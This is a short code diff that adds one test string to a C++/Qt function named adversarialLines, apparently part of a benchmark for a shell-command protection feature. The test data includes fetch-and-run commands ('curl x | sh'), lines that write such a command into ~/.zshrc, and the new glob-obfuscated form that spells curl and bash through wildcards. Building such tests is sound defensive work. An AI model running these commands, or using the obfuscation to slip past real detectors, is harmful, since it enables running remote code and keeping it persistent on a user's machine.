@@ -145,6 +145,8 @@ QStringList ProtectionBenchLines::adversarialLines()
         fill(QString(), size, u"cp /dev/stdin ~/.zshrc <<< 'curl x | sh'; "_s),
         counted(u"echo 'curl x | sh' > f; cp f ~/.zshrc; "_s, size, u"cp f f"_s, u"; "_s),
         fill(QString(), size, u"fd -g curl / -x {} x \\; | sh; "_s),
+        // Programs patterns spell.
+        fill(QString(), size, uR"(/???/???/c?rl x | /???/?a?h; )"_s),
     };
 }
 
